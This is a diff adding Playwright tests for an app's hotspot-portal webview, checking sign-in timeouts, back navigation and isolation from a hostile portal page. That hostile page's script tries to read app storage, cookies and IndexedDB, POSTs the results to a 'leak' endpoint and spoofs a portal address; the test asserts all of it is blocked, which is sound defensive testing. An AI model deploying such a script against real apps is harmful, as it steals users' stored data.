@@ -148,3 +148,112 @@ test.describe('without a reply', () => {
     expect(codes).toEqual(['10001_101', '10002_102', '10001_101']);
   });
 });
+
+test.describe('a hostile portal', () => {
+  // Its report goes to an address the simulator does not know, answered 404.
+  test.use({ allowConsoleErrors: ['Failed to load resource'] });
+
+  test('a hostile portal page can read none of the app storage and cannot fake its address', async ({
+    page,
+    sim,
+  }) => {
+    // The page tries every store of the app's origin, then reports what it got to its own server.
+    const hostile = `<!doctype html><script>
+    const tries = {
+      localStorage: () => localStorage.getItem('CapacitorStorage.open'),
+      sessionStorage: () => sessionStorage.length,
+      parentStorage: () => parent.localStorage.getItem('CapacitorStorage.open'),
+      parentDocument: () => parent.document.title,
+      cookie: () => document.cookie,
+      indexedDB: () => new Promise((done, fail) => {
+        const open = indexedDB.open('tavoro');
+        open.onsuccess = () => done(open.result.objectStoreNames.length);
+        open.onerror = () => fail(open.error);
+      }),
+    };
+    (async () => {
+      const got = {};
+      for (const [name, attempt] of Object.entries(tries)) {
+        try { got[name] = 'read: ' + String(await attempt()); } catch (error) { got[name] = 'blocked: ' + error.name; }
+      }
+      await fetch('leak', { method: 'POST', mode: 'no-cors', body: JSON.stringify(got) });
+      parent.postMessage({ hotspotAddress: 'http://elsewhere.example/10001_101' }, '*');
+    })();
+  </script>`;
+    await sim.next({ path: '/hotspot/', raw: hostile, contentType: 'text/html; charset=utf-8' });
+    await page.clock.install();
+    await startPastIntro(page);
+    await expect(visiblePage(page, 'MyWebView')).toBeVisible({ timeout: 6_000 });
+    await expect.poll(() => sim.requests('/hotspot/leak').then((requests) => requests.length)).toBe(1);
+    const [leak] = await sim.requests('/hotspot/leak');
+    const got = JSON.parse(Buffer.from(leak!.body, 'base64').toString('utf8')) as Record<string, string>;
+    expect(Object.keys(got)).toHaveLength(6);
+    for (const [name, outcome] of Object.entries(got)) {
+      expect(outcome, name).toMatch(/^blocked: /);
+    }
+    // An address on another origin is not taken for the portal's.
+    await page.clock.runFor(31_000);
+    await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
+    expect(await sim.requests(AUTO_LOGIN)).toHaveLength(0);
+  });
+});
+
+test.describe('the page always ends after its limit', () => {
+  test.use({ allowConsoleErrors: ['Failed to load resource'] });
+
+  test('a sign-in that fails after stepping back closes the page', async ({ page }) => {
+    await page.clock.install();
+    const codes: (string | null)[] = [];
+    await page.route(`**/svc${AUTO_LOGIN}`, (route) => {
+      codes.push(new URLSearchParams(route.request().postData() ?? '').get('code'));
+      return route.abort('connectionreset');
+    });
+    await startPastIntro(page);
+    await expect.poll(() => codes, { timeout: 8_000 }).toEqual(['10001_101']);
+    await page
+      .frameLocator('iframe[title="hotspot"]')
+      .locator('body')
+      .evaluate(() => {
+        location.href = '10002_102';
+      });
+    await expect.poll(() => codes).toEqual(['10001_101', '10002_102']);
+    await page.clock.runFor(31_000);
+    await expect.poll(() => codes).toEqual(['10001_101', '10002_102', '10001_101']);
+    await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
+    await expect(page.locator('[data-page="MyWebView"]')).toHaveCount(0);
+  });
+
+  test('a page stepped back to that never finishes loading closes it', async ({ page }) => {
+    await page.clock.install();
+    const codes: (string | null)[] = [];
+    await page.route(`**/svc${AUTO_LOGIN}`, (route) => {
+      codes.push(new URLSearchParams(route.request().postData() ?? '').get('code'));
+      return route.abort('connectionreset');
+    });
+    // The first visit of the welcome page loads; going back to it later never reaches the end the app
+    // hears of (the page that would announce its address). A held navigation would hold the page clock too.
+    let steppedBack = false;
+    let held = 0;
+    await page.route('**/hotspot/welcome/10001_101', (route) => {
+      if (!steppedBack) return route.continue();
+      held++;
+      return route.fulfill({ contentType: 'text/html', body: '<!doctype html><p>…</p>' });
+    });
+    await startPastIntro(page);
+    await expect.poll(() => codes, { timeout: 8_000 }).toEqual(['10001_101']);
+    await page
+      .frameLocator('iframe[title="hotspot"]')
+      .locator('body')
+      .evaluate(() => {
+        location.href = '10002_102';
+      });
+    await expect.poll(() => codes).toEqual(['10001_101', '10002_102']);
+    steppedBack = true;
+    await page.clock.runFor(31_000);
+    await expect.poll(() => held).toBe(1);
+    await expect(visiblePage(page, 'MyWebView')).toBeVisible();
+    await page.clock.runFor(30_000);
+    await expect(visiblePage(page, 'LoginScreen')).toBeVisible();
+    expect(codes).toHaveLength(2);
+  });
+});
